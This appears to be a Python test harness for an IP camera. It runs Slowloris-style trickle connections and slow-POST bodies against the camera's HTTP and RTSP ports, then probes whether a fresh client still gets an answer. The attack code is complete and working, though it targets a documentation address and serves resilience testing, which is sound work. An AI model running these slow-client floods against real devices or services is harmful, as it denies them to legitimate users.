#!/usr/bin/python3
"""Slow clients from the LAN, as an attacker sends them, and a fresh client's wait.

slow_client.py trickle PORT COUNT SOURCES HOLD_FILE
  Keeps COUNT connections to the camera's PORT (80: HTTP, 554: RTSP) spread
  over the source addresses SOURCES (comma-separated, each on the LAN
  interface), each sending a request head one byte a second that never
  ends; a connection the camera closes is opened again. Prints
  "trickle: held=N" once COUNT were open at one time (or after 60 s), then
  keeps them until HOLD_FILE exists (at most 300 s) and prints
  "trickle: opened=N closed_by_camera=N most_held=N".
slow_client.py body COUNT SOURCES LENGTH
  COUNT POSTs to /server (no login, a form body read by the camera) with
  Content-Length LENGTH, spread over SOURCES: the head whole, then the body
  one byte every 0.5 s (never a second's silence, which a reader's wait
  would end). Prints "body: started" once all were sent their head,
  then one line per connection as the camera closes it,
  "body: closed after S s at T" (T: the wall clock), and at the end
  "body: closed=N of COUNT, longest S s, bytes_sent_most=B"; a connection
  still open once its whole body is sent counts as not closed.
slow_client.py probe PORT SOURCE [TIMEOUT]
  One request from SOURCE (GET / on 80, OPTIONS on 554); prints
  "probe: answered in S s: STATUS-LINE" or "probe: no answer in S s".
  Exits 0 when answered.
"""
import errno
import os
import select
import socket
import sys
import time

CAMERA = "192.0.2.10"


def connect_from(source, port, blocking=True, timeout=10):
    s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    s.bind((source, 0))
    if blocking:
        s.settimeout(timeout)
        s.connect((CAMERA, port))
        return s
    s.setblocking(False)
    rc = s.connect_ex((CAMERA, port))
    if rc not in (0, errno.EINPROGRESS):
        s.close()
        return None
    return s


def head_of(port, n):
    if port == 554:
        return ("OPTIONS rtsp://%s/stream0 RTSP/1.0\r\nCSeq: %d\r\nX-Slow: " % (CAMERA, n)).encode()
    return ("GET /index.html HTTP/1.1\r\nHost: %s\r\nX-Slow-%d: " % (CAMERA, n)).encode()


def trickle(port, count, sources, hold_file):
    """slot -> [socket, bytes sent]; each slot is kept open from its source."""
    slots = [None] * count
    retry = [0.0] * count  # a slot the camera closed is opened again a second later
    opened = closed = most = 0
    announced = False
    begun = time.monotonic()
    end = begun + 300
    next_byte = 0.0
    while time.monotonic() < end:
        if announced and os.path.exists(hold_file):
            break
        for i in range(count):
            if slots[i] is None and time.monotonic() >= retry[i]:
                s = connect_from(sources[i % len(sources)], port, blocking=False)
                if s is not None:
                    slots[i] = [s, 0, False]
                    opened += 1
        # Connects under way finish; a refused or reset one is tried again.
        pending = [slot for slot in slots if slot and not slot[2]]
        if pending:
            _, writable, _ = select.select([], [p[0] for p in pending], [], 0.2)
            for slot in pending:
                if slot[0] in writable:
                    if slot[0].getsockopt(socket.SOL_SOCKET, socket.SO_ERROR) == 0:
                        slot[2] = True
        now = time.monotonic()
        if now >= next_byte:
            next_byte = now + 1.0
            for i, slot in enumerate(slots):
                if not slot or not slot[2]:
                    continue
                head = head_of(port, i)
                data = head[slot[1]:slot[1] + 1] if slot[1] < len(head) else b"x"
                try:
                    slot[0].send(data)
                    slot[1] += 1
                except OSError:
                    slot[0].close()
                    slots[i] = None
                    retry[i] = time.monotonic() + 1
                    closed += 1
        # A connection the camera ended reads as EOF (or a reset).
        live = [slot[0] for slot in slots if slot and slot[2]]
        if live:
            readable, _, _ = select.select(live, [], [], 0)
            for s in readable:
                try:
                    gone = s.recv(4096, socket.MSG_DONTWAIT) == b""
                except BlockingIOError:
                    gone = False
                except OSError:
                    gone = True
                if gone:
                    i = next(k for k, slot in enumerate(slots) if slot and slot[0] is s)
                    s.close()
                    slots[i] = None
                    retry[i] = time.monotonic() + 1
                    closed += 1
        held = sum(1 for slot in slots if slot and slot[2])
        most = max(most, held)
        if not announced and (held >= count or time.monotonic() - begun > 60):
            print("trickle: held=%d" % held, flush=True)
            announced = True
        time.sleep(0.05)
    print("trickle: opened=%d closed_by_camera=%d most_held=%d" % (opened, closed, most), flush=True)
    for slot in slots:
        if slot:
            slot[0].close()
    return 0


def body(count, sources, length):
    """Each connection gets its head at once, then a body byte every 0.5 s of its own."""
    head = ("POST /server HTTP/1.1\r\nHost: %s\r\nContent-Type: application/x-www-form-urlencoded\r\n"
            "Content-Length: %d\r\n\r\n" % (CAMERA, length)).encode()
    payload = (b"a=" + b"x" * length)[:length]
    conns = []  # [socket, body bytes sent, start, closed after, next byte due]
    for i in range(count):
        s = connect_from(sources[i % len(sources)], 80)
        s.sendall(head)
        s.setblocking(False)
        now = time.monotonic()
        conns.append([s, 0, now, None, now])
    print("body: started", flush=True)

    def closed(c):
        c[3] = time.monotonic() - c[2]
        print("body: closed after %.1f s at %.3f" % (c[3], time.time()), flush=True)

    while any(c[3] is None and c[1] < length for c in conns):
        now = time.monotonic()
        for c in conns:
            if c[3] is not None or c[1] >= length:
                continue
            try:
                if c[0].recv(4096) == b"":
                    raise ConnectionResetError
            except BlockingIOError:
                pass
            except OSError:
                closed(c)
                continue
            if now < c[4]:
                continue
            try:
                c[0].send(payload[c[1]:c[1] + 1])
                c[1] += 1
                c[4] = now + 0.5
            except OSError:
                closed(c)
        time.sleep(0.05)
    done = [c[3] for c in conns if c[3] is not None]
    print("body: closed=%d of %d, longest %.1f s, bytes_sent_most=%d"
          % (len(done), count, max(done) if done else -1, max(c[1] for c in conns)), flush=True)
    for c in conns:
        c[0].close()
    return 0


def probe(port, source, timeout):
    begun = time.monotonic()
    try:
        s = connect_from(source, port, timeout=timeout)
        s.settimeout(max(timeout - (time.monotonic() - begun), 0.1))
        if port == 554:
            s.sendall(("OPTIONS rtsp://%s/stream0 RTSP/1.0\r\nCSeq: 1\r\n\r\n" % CAMERA).encode())
        else:
            s.sendall(("GET / HTTP/1.0\r\nHost: %s\r\n\r\n" % CAMERA).encode())
        answer = b""
        while b"\r\n" not in answer:
            data = s.recv(4096)
            if not data:
                break
            answer += data
        s.close()
    except OSError:
        answer = b""
    took = time.monotonic() - begun
    if b"\r\n" in answer:
        print("probe: answered in %.2f s: %s" % (took, answer.split(b"\r\n")[0].decode(errors="replace")),
              flush=True)
        return 0
    print("probe: no answer in %.2f s" % took, flush=True)
    return 1


def main():
    mode = sys.argv[1]
    if mode == "trickle":
        return trickle(int(sys.argv[2]), int(sys.argv[3]), sys.argv[4].split(","), sys.argv[5])
    if mode == "body":
        return body(int(sys.argv[2]), sys.argv[3].split(","), int(sys.argv[4]))
    if mode == "probe":
        return probe(int(sys.argv[2]), sys.argv[3], float(sys.argv[4]) if len(sys.argv) > 4 else 60)
    print(__doc__, file=sys.stderr)
    return 2


sys.exit(main())
